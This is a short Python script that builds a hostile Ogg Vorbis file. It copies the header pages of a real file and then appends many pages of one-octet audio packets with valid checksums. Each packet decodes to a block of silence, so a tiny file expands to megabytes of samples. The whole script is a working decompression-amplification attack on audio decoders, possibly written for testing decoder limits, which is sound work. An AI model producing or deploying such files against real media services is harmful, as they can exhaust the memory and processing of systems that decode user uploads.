#!/usr/bin/python3
"""Writes a hostile Ogg Vorbis file: the header pages of a real file (made by oggenc), then pages
whose 255 packets are one octet each. Every such packet is an audio packet with no floor, which a
decoder still turns into a whole block of silence, so a few hundred octets decode to about a
megabyte of samples.

  make_hostile_ogg.py IN.ogg OUT.ogg PAGES [PACKET_OCTET_HEX]
"""

import struct
import sys


def crc_table():
    table = []
    for i in range(256):
        r = i << 24
        for _ in range(8):
            r = ((r << 1) ^ 0x04C11DB7) if r & 0x80000000 else (r << 1)
        table.append(r & 0xFFFFFFFF)
    return table


TABLE = crc_table()


def ogg_crc(data):
    crc = 0
    for b in data:
        crc = ((crc << 8) & 0xFFFFFFFF) ^ TABLE[((crc >> 24) & 0xFF) ^ b]
    return crc


def pages(data):
    at = 0
    while at + 27 <= len(data):
        if data[at:at + 4] != b"OggS":
            raise SystemExit("not an Ogg page at %d" % at)
        count = data[at + 26]
        lacing = data[at + 27:at + 27 + count]
        end = at + 27 + count + sum(lacing)
        yield data[at:end]
        at = end


def page(serial, sequence, granule, flags, packets):
    lacing = bytes([len(p) for p in packets])
    header = struct.pack("<4sBBqIIIB", b"OggS", 0, flags, granule, serial, sequence, 0, len(lacing))
    body = header + lacing + b"".join(packets)
    crc = ogg_crc(body)
    return body[:22] + struct.pack("<I", crc) + body[26:]


def main():
    source, target, count = sys.argv[1], sys.argv[2], int(sys.argv[3])
    octet = bytes.fromhex(sys.argv[4]) if len(sys.argv) > 4 else b"\x00"
    data = open(source, "rb").read()
    out = bytearray()
    serial = sequence = 0
    for p in pages(data):
        granule = struct.unpack_from("<q", p, 6)[0]
        if granule != 0:
            break  # the first audio page: the headers are all out
        out += p
        serial = struct.unpack_from("<I", p, 14)[0]
        sequence = struct.unpack_from("<I", p, 18)[0] + 1
    granule = 0
    for i in range(count):
        granule += 255 * 128
        flags = 4 if i == count - 1 else 0
        out += page(serial, sequence, granule, flags, [octet] * 255)
        sequence += 1
    open(target, "wb").write(out)


if __name__ == "__main__":
    main()
